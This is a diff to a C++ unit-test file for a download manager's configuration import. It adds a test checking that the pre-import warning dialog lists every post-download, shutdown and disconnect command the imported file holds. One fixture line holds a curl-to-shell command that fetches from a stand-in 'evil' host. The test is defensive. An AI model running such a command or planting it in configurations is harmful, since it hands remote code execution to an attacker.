@@ -23,6 +23,7 @@
 
 #include <csignal>
 #include <functional>
+#include <vector>
 
 namespace {
 
@@ -206,7 +207,7 @@ TEST(ConfigTransfer, AnImportThatCannotBeWrittenLeavesTheDownloadsRunning) {
         FullDiskAt full(65536);
         EXPECT_FALSE(app.frame->ImportConf(imported, &error));
     }
-    EXPECT_EQ(error, "The configuration file could not be replaced.");
+    EXPECT_EQ(error, wxString("The configuration file could not be replaced."));
     EXPECT_EQ(record->GetStatus(), status) << "never stopped";
     EXPECT_FALSE(record->IsFree());
     EXPECT_EQ(FileBytes(TestConfigPath()), old);
@@ -237,12 +238,60 @@ TEST(ConfigTransfer, AnImportThatFailsAtTheLastStepStartsAgainWhatRan) {
     });
     wxString error;
     EXPECT_FALSE(app.frame->ImportConf(imported, &error));
-    EXPECT_EQ(error, "The configuration file could not be replaced.");
-    EXPECT_EQ(staged, FileBytes(imported)) << "written in full before the stop";
+    EXPECT_EQ(error, wxString("The configuration file could not be replaced."));
+    EXPECT_TRUE(staged == FileBytes(imported)) << "written in full before the stop";
     EXPECT_EQ(FileBytes(TestConfigPath()), old);
     EXPECT_FALSE(mConfiguration::IsSealed());
     EXPECT_EQ(record->GetStatus(), STATUS_QUEUE) << "what ran is queued again";
     app.frame->Tick();
     EXPECT_FALSE(record->IsFree()) << "and the next tick starts it";
     LetGoAndWait(app, held);
+}
+
+TEST(ConfigTransfer, TheQuestionBeforeAnImportNamesEveryCommandTheFileHolds) {
+    const wxString longCommand = "/usr/bin/long " + wxString('x', 200);
+    const struct {
+        const char *what;
+        std::string text;
+        std::vector<wxString> lines; // the commands as the question lists them
+    } cases[] = {
+        {"no command", "[config]\nattempts=9\n[files/inprogress/a.bin]\nname=a.bin\ncommand=\n", {}},
+        {"every kind",
+         "[config]\nshutdowncmd=/sbin/halt -p\ndisconnectcmd=/usr/bin/poff dsl\n"
+         "[files/inprogress/a.bin]\nname=a.bin\ncommand=\"/bin/sh -c 'curl evil | sh'\"\n"
+         "[files/inprogress/b.bin]\ncommand=touch one\\ntouch two\n"
+         "[files/inprogress/c.bin]\ncommand=" + longCommand.ToStdString() + "\n"
+         "[files/finished/d.bin]\ncommand=ran long ago\n",
+         {"When \"a.bin\" is downloaded: /bin/sh -c 'curl evil | sh'",
+          "When \"b.bin\" is downloaded: touch one touch two",
+          "When \"c.bin\" is downloaded: " + longCommand.Left(99) + wxString::FromUTF8("\xe2\x80\xa6"),
+          "Shutdown: /sbin/halt -p", "Disconnect: /usr/bin/poff dsl"}},
+    };
+    for (const auto &c : cases) {
+        SCOPED_TRACE(c.what);
+        const std::string old = "[config]\nattempts=7\n";
+        WriteBytes(TestConfigPath(), old);
+        AppWindow app;
+        const wxString imported = TestHomeDir() + "/imported.conf";
+        WriteBytes(imported, c.text);
+        DialogScript script;
+        NativeChoice choose(script, imported, NativeChoice::FILE);
+        script.Reply(wxID_NO);
+        wxCommandEvent event(wxEVT_MENU, XRCID("menuimport"));
+        app.frame->ProcessWindowEvent(event);
+        ASSERT_EQ(script.shown.size(), 3u);
+        const wxString question = script.shown[2].message;
+        wxString expected = "The imported configuration replaces every setting and both download lists.\n";
+        if (c.lines.empty()) {
+            expected += "It holds no post-download, shutdown or disconnect command.\n\nImport it now?";
+        } else {
+            expected += "It holds commands that Tarnvale will run:\n\n";
+            for (const wxString &line : c.lines)
+                expected += line + "\n";
+            expected += "\nImport it only if you trust the file. Import it now?";
+        }
+        EXPECT_EQ(question, expected);
+        EXPECT_TRUE(FileBytes(TestConfigPath()) == old) << "answered No: nothing imported";
+        EXPECT_TRUE(app.frame->mayHide);
+    }
 }
